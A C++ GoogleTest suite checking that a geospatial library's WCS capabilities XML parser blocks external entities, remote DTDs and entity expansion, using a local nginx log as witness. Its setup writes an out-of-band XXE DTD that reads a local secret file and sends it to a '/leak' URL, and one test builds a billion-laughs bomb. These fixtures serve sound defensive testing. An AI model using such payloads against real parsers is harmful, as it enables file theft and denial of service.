// External entities, DTDs and entity expansion, with nginx's access log as
// the witness of every request a parse makes.
#include <gtest/gtest.h>


#include "geofetch/COgcWcs.h"
#include "ogctest.h"
#include "servers.h"

using namespace ogctest;
using nftest::Thrown;

namespace {

class XmlSafety : public ::testing::Test {
protected:
    void SetUp() override {
        m_nginx.AddLocations("    location /xml/ { types { } default_type text/xml; }\n");
        ASSERT_TRUE(m_nginx.Start()) << m_nginx.Log();
        mkdir((m_nginx.Root() + "/xml").c_str(), 0755);
        nftest::WriteFile(m_dir.File("secret.txt"), "TOPSECRET");
        std::string evil = "<!ENTITY % file SYSTEM \"file://" + m_dir.File("secret.txt") +
                           "\">\n<!ENTITY % eval \"<!ENTITY &#x25; exfil SYSTEM '" + m_nginx.Url("/leak?") +
                           "%file;'>\">\n%eval;\n%exfil;\n";
        nftest::WriteFile(m_nginx.Root() + "/evil.dtd", evil);
    }

    // A capabilities document with the given DOCTYPE and label text.
    std::string Doc(const std::string& doctype, const std::string& label) {
        return "<?xml version=\"1.0\"?>\n" + doctype +
               "\n<WCS_Capabilities version=\"1.0.0\"><Service><name>n</name><label>" + label +
               "</label></Service></WCS_Capabilities>\n";
    }

    // Parses the document from a file and as a download; returns the texts
    // thrown (empty when none) and leaves the label of the last parse.
    std::string ParseBoth(const std::string& doc, int mode, std::string* label) {
        nftest::WriteFile(m_dir.File("doc.xml"), doc);
        nftest::WriteFile(m_nginx.Root() + "/xml/doc.xml", doc);
        std::string errors;
        COgcWcs w;
        w.OgcWcsSetCapFN(m_dir.File("cap").c_str());
        errors += Thrown([&] { w.OgcWcsGetCap(m_dir.File("doc.xml").c_str(), nullptr, 0, mode); });
        w.OgcBaseParseURL(m_nginx.Url("/xml/doc.xml?SERVICE=WCS").c_str());
        errors += Thrown([&] { w.OgcWcsGetCap(nullptr, nullptr, 0, mode); });
        WcsServiceSection* s = w.OgcWcsGetCapSrvSecPtr();
        *label = s ? S(s->label) : "<no section>";
        return errors;
    }

    int Requests(const std::string& path) { return CountRequests(SettledAccessLog(m_nginx), path); }

    nftest::NginxServer m_nginx;
    nftest::TempDir m_dir;
};

}  // namespace

TEST_F(XmlSafety, FileEntityInLabelIsNotExpanded) {
    std::string doc = Doc("<!DOCTYPE WCS_Capabilities [<!ENTITY x SYSTEM \"file://" + m_dir.File("secret.txt") +
                              "\">]>",
                          "before&x;after");
    for (int mode : {0, 1, 2}) {
        SCOPED_TRACE(mode);
        std::string label;
        EXPECT_EQ(ParseBoth(doc, mode, &label), "");
        EXPECT_EQ(label, "beforeafter");
    }
}

TEST_F(XmlSafety, InternalSubsetParameterEntityRequestsNothing) {
    std::string doc =
        Doc("<!DOCTYPE WCS_Capabilities [<!ENTITY % ext SYSTEM \"" + m_nginx.Url("/evil.dtd") + "\"> %ext;]>", "l");
    for (int mode : {0, 1, 2}) {
        SCOPED_TRACE(mode);
        std::string label;
        EXPECT_EQ(ParseBoth(doc, mode, &label), "");
        EXPECT_EQ(label, "l");
    }
    EXPECT_EQ(Requests("/evil.dtd"), 0) << m_nginx.AccessLog();
    EXPECT_EQ(Requests("/leak"), 0) << m_nginx.AccessLog();
}

TEST_F(XmlSafety, DoctypeDtdOnlyInValidationModes) {
    std::string doc = Doc("<!DOCTYPE WCS_Capabilities SYSTEM \"" + m_nginx.Url("/evil.dtd") + "\">", "l");
    std::string label;
    EXPECT_EQ(ParseBoth(doc, 0, &label), "");
    EXPECT_EQ(Requests("/evil.dtd"), 0) << m_nginx.AccessLog();
    for (int mode : {1, 2}) {
        SCOPED_TRACE(mode);
        // the hostile DTD is read (its validation errors are only reported)
        // but its nested entities reach nothing
        EXPECT_EQ(ParseBoth(doc, mode, &label), "");
        EXPECT_EQ(label, "l");
    }
    EXPECT_EQ(Requests("/evil.dtd"), 4) << m_nginx.AccessLog();
    EXPECT_EQ(Requests("/leak"), 0) << m_nginx.AccessLog();
}

TEST_F(XmlSafety, DownloadedDocumentReadsNoLocalDtd) {
    nftest::WriteFile(m_dir.File("local.dtd"), "<!ENTITY inner \"FROMLOCALDTD\">");
    std::string doc = Doc("<!DOCTYPE WCS_Capabilities SYSTEM \"file://" + m_dir.File("local.dtd") + "\">", "&inner;");
    nftest::WriteFile(m_nginx.Root() + "/xml/doc.xml", doc);
    COgcWcs w;
    w.OgcWcsSetCapFN(m_dir.File("cap").c_str());
    w.OgcBaseParseURL(m_nginx.Url("/xml/doc.xml?SERVICE=WCS").c_str());
    // the entity stays undeclared, which validation only reports
    EXPECT_EQ(Thrown([&] { w.OgcWcsGetCap(nullptr, nullptr, 0, 1); }), "");
    WcsServiceSection* s = w.OgcWcsGetCapSrvSecPtr();
    EXPECT_TRUE(!s || S(s->label).find("FROMLOCALDTD") == std::string::npos) << S(s ? s->label : nullptr);
    // a file the user named may use its local DTD
    nftest::WriteFile(m_dir.File("doc.xml"), doc);
    EXPECT_EQ(Thrown([&] { w.OgcWcsGetCap(m_dir.File("doc.xml").c_str(), nullptr, 0, 1); }), "");
    ASSERT_NE(w.OgcWcsGetCapSrvSecPtr(), nullptr);
    EXPECT_EQ(S(w.OgcWcsGetCapSrvSecPtr()->label), "FROMLOCALDTD");
}

TEST_F(XmlSafety, BillionLaughsStopsAtTheExpansionBound) {
    std::string dtd = "<!DOCTYPE WCS_Capabilities [\n<!ENTITY lol \"lol\">\n";
    std::string prev = "lol";
    for (int i = 1; i <= 9; ++i) {
        std::string name = "lol" + std::to_string(i);
        dtd += "<!ENTITY " + name + " \"";
        for (int k = 0; k < 10; ++k) dtd += "&" + prev + ";";
        dtd += "\">\n";
        prev = name;
    }
    dtd += "]>";
    nftest::WriteFile(m_dir.File("lol.xml"), Doc(dtd, "&lol9;"));
    COgcWcs w;
    // Unbounded, the expansion runs for minutes; the parse must stop on the
    // bound of expanded text, long before the count of expansions (no
    // wall-clock bound: loaded test machines vary).
    std::string err = Thrown([&] { w.OgcWcsGetCap(m_dir.File("lol.xml").c_str(), nullptr, 0, 0); });
    EXPECT_EQ(err, "Error: XML entity expansion exceeds the limit for this document.") << err;
}

TEST_F(XmlSafety, FromFileNamedLikeAUrlIsAMissingFile) {
    nftest::WriteFile(m_nginx.Root() + "/x", "<WCS_Capabilities version=\"1.0.0\"/>");
    COgcWcs w;
    std::string url = m_nginx.Url("/x");
    EXPECT_EQ(Thrown([&] { w.OgcWcsGetCap(url.c_str(), nullptr, 0, 0); }),
              "Error: File does not exist.  file: (" + url + ").");
    EXPECT_EQ(Requests("/x "), 0) << m_nginx.AccessLog();
}
